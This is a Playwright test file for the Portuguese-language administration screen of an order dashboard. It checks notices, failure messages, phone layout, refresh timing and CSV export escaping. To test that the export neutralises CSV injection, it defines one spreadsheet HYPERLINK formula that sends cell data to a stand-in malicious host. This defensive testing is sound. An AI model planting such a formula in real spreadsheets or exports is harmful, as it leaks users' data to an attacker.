// The owner in the desktop host trusts what the administration shows: a new order never wipes an
// open detail with typed text, a write that reached no row is never "✓", a save the device refused
// is never "Guardado", an export holds no formula a spreadsheet would run, "Ao vivo" refreshes
// once however often it is opened, and the Orders screen fits a phone.
import { readFileSync } from 'node:fs';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Host } from '../host/host.ts';
import type { Ambiente } from '../backend/teste/ambiente.ts';
import { DONO, abrirAdministracao, entrarComCodigo, iniciarNuvem, type Nuvem } from './ambiente.ts';

const CLIENTE = 'cliente.confianca@exemplo.ao';
const FORMULA = '=HYPERLINK("http://malicioso.exemplo/?d="&A1,"Ver preço")';
let nuvem: Nuvem;
let amb: Ambiente;
let dono: Host;
let cliente: string;

let primeiro: string;

async function criarPedido(ref: string): Promise<string> {
  const r = await amb.rest(
    cliente,
    'POST',
    'pedidos',
    { ref, cliente: CLIENTE, cliente_nome: 'Rosa Confiança', itens: 1, total: 90000, estado: 'pendente', destino: 'AO' },
    'return=representation',
  );
  expect(r.status, JSON.stringify(r.corpo)).toBe(201);
  return String((r.corpo as { id: unknown }[])[0].id);
}

beforeAll(async () => {
  nuvem = await iniciarNuvem({ segredo: 'captcha-do-teste-confianca' });
  ({ amb } = nuvem);
  cliente = (await amb.entrar(CLIENTE)).access_token;
  const r = await amb.rest(cliente, 'POST', 'capturas_loja', {
    cliente: CLIENTE, cliente_nome: '+244 Rosa', tipo: 'produto_add', loja: 'loja-c.exemplo', url: 'https://loja-c.exemplo/p/1',
    produto_nome: FORMULA, preco: 30, moeda: 'EUR', capturado_em: new Date().toISOString(),
  }, 'return=minimal');
  expect(r.status, JSON.stringify(r.corpo)).toBe(201);
  // made before the owner's device first looks, so that look memorises it, however early it comes
  primeiro = await criarPedido('ZV-CF-1');
  dono = await nuvem.abrirDispositivo('admin-confianca-');
  await entrarComCodigo(dono, DONO, (e) => amb.codigo(e));
});
afterAll(async () => {
  await nuvem?.fechar();
});

const dentroDoEcra = (page: Page, seletor: string) =>
  page.locator(seletor).evaluate((el) => {
    const r = el.getBoundingClientRect();
    return r.width > 0 && r.left >= 0 && r.right <= window.innerWidth;
  });

describe('the Orders screen', { timeout: 180_000 }, () => {
  it('a new order waits behind a notice while a detail holds typed text; a write on a deleted order is not reported as done; at 390 px the state select is on screen', async () => {
    const page = dono.page;
    await abrirAdministracao(page);
    await page.click('#admin [data-asec="pedidos"]');
    await page.locator(`tr[data-ped="${primeiro}"]`).waitFor();
    // the device's first check only memorises what exists
    await expect.poll(() => page.evaluate(() => localStorage.getItem('zavo.admin.encomendasVistas')), { timeout: 30_000 }).not.toBeNull();

    await page.click(`[data-ped-detalhe="${primeiro}"]`);
    await page.fill('#admRastNota', 'Dois volumes, o segundo segue amanhã');
    await page.fill('#admRastCodigo', 'TAAG-77');
    const segundo = await criarPedido('ZV-CF-2');
    const aviso = page.locator('#admNovasEncomendas');
    await expect.poll(() => aviso.count(), { timeout: 45_000 }).toBe(1);
    expect(await aviso.textContent()).toBe('1 nova encomenda — ver');
    expect(await page.inputValue('#admRastNota')).toBe('Dois volumes, o segundo segue amanhã');
    expect(await page.inputValue('#admRastCodigo')).toBe('TAAG-77');
    await aviso.click();
    await page.locator(`tr[data-ped="${segundo}"]`).waitFor();
    expect(await aviso.count()).toBe(0);

    // the order goes away on the backend while the list still shows it
    await amb.b.bd.consultar(`delete from pedidos where id = '${segundo}'`);
    const select = page.locator(`select[data-ped-estado="${segundo}"]`);
    await select.selectOption('pago');
    await page.fill('.admin-modal .admin-modal-texto', 'transferência recebida no BAI');
    await page.click('.admin-modal .admin-modal-confirmar');
    await expect.poll(() => page.textContent('#alertaEstado')).toBe('⚠ Estado NÃO alterado: o pedido não mudou (sem permissão ou já não existe)');
    expect(await select.inputValue()).toBe('pendente');

    // a phone's width: the owner's actions on a line stay on screen
    await page.setViewportSize({ width: 390, height: 844 });
    await page.click('#admin [data-asec="pedidos"]');
    await page.locator(`tr[data-ped="${primeiro}"]`).waitFor();
    expect(await dentroDoEcra(page, `select[data-ped-estado="${primeiro}"]`)).toBe(true);
    expect(await dentroDoEcra(page, `[data-ped-detalhe="${primeiro}"]`)).toBe(true);
    await page.setViewportSize({ width: 1280, height: 800 });
  });
});

describe('saves and exports', { timeout: 120_000 }, () => {
  it('a save the device storage refuses says so and changes nothing; the captures export holds the formula as text', async () => {
    const page = dono.page;
    await abrirAdministracao(page);
    await page.click('#admin [data-asec="definicoes"]');
    await page.waitForSelector('#cardEntregaPortugal');
    const antes = await page.evaluate(() => localStorage.getItem('zavo.config'));
    await page.evaluate(() => {
      const original = Storage.prototype.setItem;
      (window as unknown as { _setItem: typeof original })._setItem = original;
      Storage.prototype.setItem = function (k: string, v: string) {
        if (k === 'zavo.config') throw new DOMException('cheio', 'QuotaExceededError');
        return original.call(this, k, v);
      };
    });
    await page.fill('#ptPreco', '17000');
    await page.click('#ptGuardar');
    await expect.poll(() => page.textContent('#toast')).toBe('Não foi possível guardar neste dispositivo (armazenamento recusou) — nada mudou');
    expect(await page.textContent('#ptGuardar')).not.toContain('✓');
    expect(await page.evaluate(() => localStorage.getItem('zavo.config'))).toBe(antes);
    await page.evaluate(() => (Storage.prototype.setItem = (window as unknown as { _setItem: Storage['setItem'] })._setItem));
    await page.click('#ptGuardar');
    await expect.poll(() => page.textContent('#ptGuardar')).toBe('✓ Guardado');

    await page.click('#admin [data-asec="capturas"]');
    await page.locator('#adminConteudo tr[data-cap]').waitFor();
    // the status marks are drawn, not left to an emoji font the machine may lack
    const marca = page.locator('#adminConteudo .admin-contador .marca-desenhada.m-verde').first();
    expect(await marca.evaluate((el) => getComputedStyle(el).backgroundColor)).toBe('rgb(26, 157, 75)');
    expect(await marca.locator('span').evaluate((el) => getComputedStyle(el).opacity)).toBe('0');
    expect(await page.locator('#adminConteudo .admin-contador', { hasText: 'Finalizados' }).textContent()).toContain('🟢 Finalizados');
    const [ficheiro] = await Promise.all([page.waitForEvent('download'), page.click('#admCapCSV')]);
    const texto = readFileSync((await ficheiro.path())!, 'utf8');
    expect(texto).toContain(`"'${FORMULA.replace(/"/g, '""')}"`);
    expect(texto).toContain(`"'+244 Rosa"`);
    expect(texto).not.toMatch(/(^|,)"=/m);
  });
});

describe('Ao vivo', { timeout: 120_000 }, () => {
  it('left and reopened, it refreshes with one loop', async () => {
    const page = dono.page;
    await abrirAdministracao(page);
    // the page reaches the backend through the host's bridge: its presence reads are heard there
    await page.evaluate(() => {
      const w = window as unknown as { zavo: { supaRest: (a: { method?: string; path: string }) => unknown }; _leituras: number[] };
      const original = w.zavo.supaRest;
      w._leituras = [];
      w.zavo.supaRest = (a) => {
        if ((a.method ?? 'GET') === 'GET' && a.path.startsWith('presenca?select=')) w._leituras.push(Date.now());
        return original(a);
      };
    });
    const leiturasNaPagina = () => page.evaluate(() => (window as unknown as { _leituras: number[] })._leituras);
    for (let i = 0; i < 3; i++) {
      await page.click('#admin [data-asec="aovivo"]');
      await page.waitForSelector('#avQuem');
      await page.click('#admin [data-asec="resumo"]');
      await page.waitForSelector('#avQuem', { state: 'detached' });
    }
    expect((await leiturasNaPagina()).length).toBeGreaterThanOrEqual(3);
    const n = (await leiturasNaPagina()).length;
    await page.click('#admin [data-asec="aovivo"]');
    await page.waitForSelector('#avQuem');
    const depois = async () => (await leiturasNaPagina()).slice(n);
    // the opening's read and the refreshes after it: one loop reads every 15 s, never twice in between
    await expect.poll(async () => (await depois()).length, { timeout: 40_000 }).toBeGreaterThanOrEqual(3);
    const l = await depois();
    for (let i = 1; i < l.length; i++) expect(l[i] - l[i - 1]).toBeGreaterThan(12_000);
  });
});
